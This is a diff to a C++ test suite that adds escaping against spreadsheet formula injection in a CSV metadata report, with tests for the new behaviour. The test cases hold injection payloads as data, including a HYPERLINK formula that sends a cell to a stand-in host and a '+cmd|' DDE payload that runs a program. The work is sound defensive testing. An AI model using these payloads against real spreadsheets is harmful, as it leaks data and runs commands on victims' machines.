@@ -4,6 +4,7 @@
 
 #include <memory>
 #include <nlohmann/json.hpp>
+#include <regex>
 #include <string>
 #include <vector>
 
@@ -70,9 +71,17 @@ nlohmann::json pythonRows(const std::string& path) {
     return nlohmann::json::parse(out);
 }
 
+// A field as a spreadsheet should show it: one that would start a formula
+// carries a leading apostrophe, unless it is a plain decimal number.
+std::string asText(const std::string& field) {
+    static const std::regex number("-?[0-9]+(\\.[0-9]+)?");
+    if (field.empty() || std::string_view("=+-@\t\r").find(field[0]) == std::string_view::npos) return field;
+    return std::regex_match(field, number) ? field : "'" + field;
+}
+
 nlohmann::json hexRow(const std::vector<std::string>& fields) {
     auto row = nlohmann::json::array();
-    for (const auto& f : fields) row.push_back(hex(f));
+    for (const auto& f : fields) row.push_back(hex(asText(f)));
     return row;
 }
 
@@ -138,7 +147,8 @@ TEST(CsvReport, QuotesOnlyTheFieldsThatNeedIt) {
         {"cr\ronly", "\"cr\ronly\""},
         {"crlf\r\nend", "\"crlf\r\nend\""},
         {" leading space", "\" leading space\""},
-        {"\tleading tab", "\"\tleading tab\""},
+        // Written as text (see below): the apostrophe comes first, so no quotes.
+        {"\tleading tab", "'\tleading tab"},
         {"\vvertical tab", "\"\vvertical tab\""},
         {"\fform feed", "\"\fform feed\""},
         {"\xc2\xa0no-break space", "\"\xc2\xa0no-break space\""},
@@ -170,6 +180,52 @@ TEST(CsvReport, QuotesOnlyTheFieldsThatNeedIt) {
                   .CleanError = "\\."};
     const auto r = writeCsv({share(odd)});
     EXPECT_EQ(r.text, kHeader + "\" /lead, \"\"q\"\"\",error,,,,,,\"line\nbreak\",\"\\.\"\n");
+}
+
+TEST(CsvReport, FieldsASpreadsheetWouldRunAsFormulasAreWrittenAsText) {
+    struct Case {
+        std::string value, field;
+    } cases[] = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"open\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\""},
+        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"=1+1", "'=1+1"},
+        {"=", "'="},
+        {"-", "'-"},
+        {"+1", "'+1"},
+        {"-1e5", "'-1e5"},
+        {"-1.", "'-1."},
+        {"-.5", "'-.5"},
+        {"-1.5.2", "'-1.5.2"},
+        {"-1 m", "'-1 m"},
+        {"--1", "'--1"},
+        {"-0x1F", "'-0x1F"},
+        {"\t=x", "'\t=x"},
+        {"\r=x", "\"'\r=x\""},
+        {"=a,b\n", "\"'=a,b\n\""},
+        // Plain decimal numbers stay numbers.
+        {"-1", "-1"},
+        {"-1.5", "-1.5"},
+        {"-0", "-0"},
+        {"-120.25", "-120.25"},
+        {"42", "42"},
+        // Only the first character counts.
+        {"a=b", "a=b"},
+        {" =x", "\" =x\""},
+        {"'=x", "'=x"},
+    };
+    for (const auto& c : cases) {
+        const auto r = writeCsv({share(tagged("/p", {entry(c.value)}))});
+        ASSERT_TRUE(r.status) << r.status.message();
+        EXPECT_EQ(r.text, kHeader + "/p,metadata_found,XMP-dc,Description,comments,true," + c.field + ",,\n")
+            << hex(c.value);
+    }
+
+    // Every column, not only values: names, tags and errors come from files too.
+    FileEntry named{.ID = "f1", .Path = "=cmd.jpg", .Status = "error", .Error = "@x", .CleanError = "-2"};
+    EXPECT_EQ(writeCsv({share(named)}).text, kHeader + "'=cmd.jpg,error,,,,,,'@x,-2\n");
+    MetadataEntry tag{.Group = "+G", .Tag = "-T", .Label = "", .Value = "v", .Category = "=c"};
+    EXPECT_EQ(writeCsv({share(tagged("/p", {tag}))}).text, kHeader + "/p,metadata_found,'+G,'-T,'=c,false,v,,\n");
 }
 
 TEST(CsvReport, WritesWholeBufferBlocksAndFlushesOnce) {
@@ -264,7 +320,11 @@ TEST(CsvReport, PythonReadsBackRealInspections) {
         " /lead/space.png",
         {entry("a,b"), entry("say \"hi\""), entry("two\nlines"), entry("cr\ronly\r"), entry("crlf\r\n"),
          entry(" lead"), entry("\tlead"), entry("\xc2\xa0lead"), entry("trail "), entry("\\."), entry("<>&"),
-         entry("bad \xff\xfe"), entry(""), entry("\"")})));
+         entry("bad \xff\xfe"), entry(""), entry("\""), entry("=HYPERLINK(\"http://x.example\",\"open\")"),
+         entry("+cmd|' /C calc'!A0"), entry("@SUM(A1:A9)"), entry("-1"), entry("-1.5"), entry("-1e5"),
+         entry("\t=x"), entry("\r=x"), entry("=a,b\r\n")})));
+    FileEntry formulaName{.ID = "f9", .Path = "=1+1.jpg", .Status = model::status::Error, .Error = "-x"};
+    files.push_back(share(formulaName));
 
     const std::string path = dir / "report.csv";
     Status st = WriteFileAtomically(path, 0666, [&](const ByteSink& sink) { return WriteMetadataCSV(files, sink); });
